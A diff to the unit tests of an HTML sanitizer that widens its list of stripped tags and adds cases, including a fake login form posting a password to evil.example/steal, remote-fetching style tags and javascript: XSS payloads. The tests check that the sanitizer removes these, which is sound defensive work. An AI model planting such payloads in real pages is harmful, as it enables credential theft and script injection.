@@ -3,7 +3,8 @@ import { formatGps } from './format-gps.pipe';
 import { sanitizeHtml } from './safe-html.pipe';
 
 const URI_ATTRS = ['href', 'src', 'xlink:href', 'action', 'formaction', 'poster', 'background', 'data', 'srcdoc'];
-const ACTIVE_TAGS = 'script, iframe, frame, frameset, object, embed, applet, base, link, meta, noscript, portal, foreignObject';
+const ACTIVE_TAGS =
+  'script, iframe, frame, frameset, object, embed, applet, base, link, meta, noscript, portal, foreignObject, style, form, input, textarea, select, button:not(.btngps)';
 
 // A document of its own, which neither loads nor runs anything the attacks hold.
 const inert = document.implementation.createHTMLDocument('');
@@ -58,6 +59,16 @@ describe('sanitizeHtml', () => {
     ['form posting to a script', '<form action="javascript:alert(1)"><button>go</button></form>'],
     ['button posting to a script', '<button formaction="javascript:alert(1)">go</button>'],
     ['SVG script', '<svg><script>alert(1)</script></svg>'],
+    [
+      'fake sign-in posting elsewhere',
+      '<form action="https://evil.example/steal" method="post"><input name="u"><input type="password" name="p"><button>Connect</button></form>',
+    ],
+    ['password field outside a form', '<p>Password: <input type="password" name="p"></p>'],
+    ['text area and choice', '<textarea name="t"></textarea><select name="s"><option>a</option></select>'],
+    ['button bound to a form of the app', '<button form="login" formaction="https://evil.example/">go</button>'],
+    ['page-wide style hiding the app', '<style>ion-app{display:none}</style><p>x</p>'],
+    ['page-wide style fetching a remote address', '<p>x</p><style>body{background:url(https://evil.example/track.png)}</style>'],
+    ['style element inside a drawing', '<svg><style>ion-app{visibility:hidden}</style><circle r="1"></circle></svg>'],
     ['SVG load handler', '<svg onload="alert(1)"><circle r="2"></circle></svg>'],
     ['SVG link to a script', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
     [
@@ -94,13 +105,20 @@ describe('sanitizeHtml', () => {
     ['links', '<a href="https://example.org/page?x=1#y">page</a> <a href="mailto:info@example.org">mail</a> <a href="/cgu">cgu</a>'],
     ['tables', '<table><tbody><tr><td colspan="2">c</td></tr></tbody></table>'],
     [
-      'inline drawing with its style and animation',
-      '<svg viewBox="0 0 10 10"><style>.a{fill:red}</style><circle class="a" cx="5" cy="5" r="4"><animate attributeName="r" values="4;8;4" dur="2s" repeatCount="indefinite"></animate></circle></svg>',
+      'inline drawing with its styles and animation',
+      '<svg viewBox="0 0 10 10"><circle class="a" style="fill: red;" cx="5" cy="5" r="4"><animate attributeName="r" values="4;8;4" dur="2s" repeatCount="indefinite"></animate></circle></svg>',
     ],
-    ['a leading style sheet', '<style>.lead{font-weight:bold}</style><p class="lead">x</p>'],
     ['coordinate buttons', formatGps(`See [gps]["N 47° 12'","E 1° 2'",47.2,1.03] here.`)],
   ])('keeps %s unchanged', (_, markup) => {
     expect(sanitizeHtml(markup)).toBe(normalised(markup));
+  });
+
+  it.each([
+    ['a leading style sheet', '<style>.lead{font-weight:bold}</style><p class="lead">x</p>', '<p class="lead">x</p>'],
+    ['a form', '<form action="https://evil.example/"><p>Name</p><input name="u"></form>', '<p>Name</p>'],
+    ['a plain button', '<p>a<button>b</button>c</p>', '<p>ac</p>'],
+  ])('drops %s and keeps the text around it', (_, markup, kept) => {
+    expect(sanitizeHtml(markup)).toBe(kept);
   });
 
   it('keeps what surrounds the active content', () => {
